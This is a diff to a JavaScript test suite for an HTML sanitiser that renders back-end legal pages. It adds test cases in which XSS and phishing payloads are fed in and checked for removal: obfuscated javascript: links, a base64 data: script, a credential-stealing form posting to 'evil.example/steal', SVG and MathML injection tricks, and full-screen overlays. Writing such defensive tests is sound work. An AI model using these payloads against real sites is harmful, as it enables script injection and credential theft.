@@ -35,10 +35,63 @@ describe('sanitising', () => {
     expect(container.textContent).toBe('Policy');
   });
 
-  it('drops script addresses and style sheets but keeps inline styles', () => {
-    const clean = sanitizeHtml('<a href="javascript:alert(1)">x</a><style>body{display:none}</style><p style="color: red">y</p>');
+  it('drops script addresses and style sheets', () => {
+    const clean = sanitizeHtml('<a href="javascript:alert(1)">x</a><style>body{display:none}</style><p>y</p>');
     expect(clean).not.toMatch(/javascript:|<style/);
-    expect(clean).toContain('style="color: red"');
+    expect(clean).toContain('<p>y</p>');
+  });
+
+  // Each case: back-end HTML, what must be gone from the sanitised text, what stays.
+  it.each([
+    [
+      'a form that posts a password elsewhere',
+      '<form action="https://evil.example/steal" method="post"><label>Passwort</label><input type="password" name="pw"><button formaction="https://evil.example/b">Senden</button></form>',
+      /<form|<input|<button|action=|evil\.example/,
+      ['Passwort', 'Senden'],
+    ],
+    ['an input of type password on its own', '<p>Bitte bestätigen <input type="password" autofocus></p>', /<input|password/, ['Bitte bestätigen']],
+    ['a select, a text area and an output', '<select name="s"><optgroup><option>eins</option></optgroup></select><textarea>text</textarea><output>o</output>', /<select|<option|<optgroup|<textarea|<output/, []],
+    [
+      'a position:fixed overlay',
+      '<div style="position:fixed;inset:0;z-index:99999;background:white"><a href="https://evil.example/login">Weiter</a></div>',
+      /style=|position|z-index/,
+      ['Weiter'],
+    ],
+    ['a class that borrows the app\'s own rules', '<div class="ion-page jorvi-debug-dialog">x</div>', /class=|ion-page/, ['x']],
+    ['a custom element of the UI toolkit', '<ion-modal is-open="true"><p>Overlay</p></ion-modal>', /ion-modal|is-open/, ['Overlay']],
+    ['a javascript: link in odd spelling', '<a href=" JaVaScRiPt:alert(1)">a</a><a href="java&#x09;script:alert(2)">b</a>', /script:|alert/, []],
+    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">d</a>', /data:/, []],
+    ['other schemes on links', '<a href="intent://x#Intent;end">i</a><a href="file:///etc/passwd">f</a><a href="vbscript:x">v</a>', /intent:|file:|vbscript:/, []],
+    ['srcset and sizes on images and sources', '<picture><source srcset="https://track.example/1x.png 1x"><img src="https://cdn.example/a.png" srcset="javascript:alert(1) 1x, https://track.example/2x.png 2x" sizes="100vw" alt="a"></picture>', /srcset|sizes|track\.example|javascript:/, ['https://cdn.example/a.png']],
+    ['an SVG link and animation', '<svg><a xlink:href="https://evil.example"><text>svg</text></a><animate attributeName="href" to="javascript:alert(1)"/></svg>', /<svg|<a|animate|evil\.example|javascript:/, []],
+    ['an SVG foreign object with a form', '<svg><foreignObject><form action="https://evil.example"><input name="x"></form></foreignObject></svg>', /<svg|foreignObject|<form|<input/, []],
+    ['an SVG use of a data document', '<svg><use href="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=#x"/></svg>', /<svg|<use|data:/, []],
+    ['MathML that smuggles markup', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', /<math|<mtext|onerror|<style/, []],
+    ['a base, meta refresh and frames', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x">', /<base|<meta|<iframe|<object|<embed|evil\.example/, []],
+  ] as const)('removes %s', (_case, html, gone, kept) => {
+    const clean = sanitizeHtml(html);
+    expect(clean).not.toMatch(gone);
+    for (const text of kept) expect(clean).toContain(text);
+  });
+
+  it('keeps what a legal page needs: headings, lists, tables, images, anchors and openable links', () => {
+    const html =
+      '<h2 id="s1">Titel</h2><ul><li>a</li></ul><table><tbody><tr><td>z</td></tr></tbody></table><img src="https://cdn.example/a.png" alt="Bild"><a href="#s1">hoch</a><a href="mailto:info@example.org">Mail</a><a href="tel:+49301234">Tel</a><a href="https://example.org/x" title="t">Web</a>';
+    expect(sanitizeHtml(html)).toBe(html);
+  });
+
+  it('shows a password form and an overlay link neither as controls nor as a way out of the app', () => {
+    const { container, getByText, launchUrl } = show(
+      '<form action="https://evil.example/steal"><input type="password"><button>Anmelden</button></form><div style="position:fixed;inset:0"><a href="https://evil.example/phish" target="_top">Weiter</a></div><map name="m"><area href="https://evil.example/area" alt="Fläche"></map>',
+    );
+    expect(container.querySelector('form, input, button, [style*="fixed"], [target]')).toBeNull();
+    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
+    getByText('Weiter').dispatchEvent(click);
+    expect(click.defaultPrevented).toBe(true);
+    expect(launchUrl.mock.calls.map(([url]) => url.href)).toEqual(['https://evil.example/phish']);
+    const areaClick = new MouseEvent('click', { bubbles: true, cancelable: true });
+    container.querySelector('area')?.dispatchEvent(areaClick);
+    expect(areaClick.defaultPrevented).toBe(true);
   });
 });
 
@@ -50,7 +103,7 @@ describe('element styles', () => {
     const h2 = container.querySelector('h2');
     expect(h2?.style.fontSize).toBe('16pt');
     expect(h2?.style.marginBottom).toBe('8pt');
-    expect(h2?.style.color).toBe('blue');
+    expect(h2?.style.color).toBe('');
   });
 
   it('indents every list level by 16pt and leaves other elements to the defaults', () => {
@@ -98,5 +151,6 @@ describe('links', () => {
     expect(target.scrollIntoView).toHaveBeenCalled();
     expect(launchUrl).not.toHaveBeenCalled();
     expect(decideLink('#old')).toEqual({ kind: 'anchor', name: 'old' });
+    expect(decideLink('#50%')).toEqual({ kind: 'anchor', name: '50%' });
   });
 });
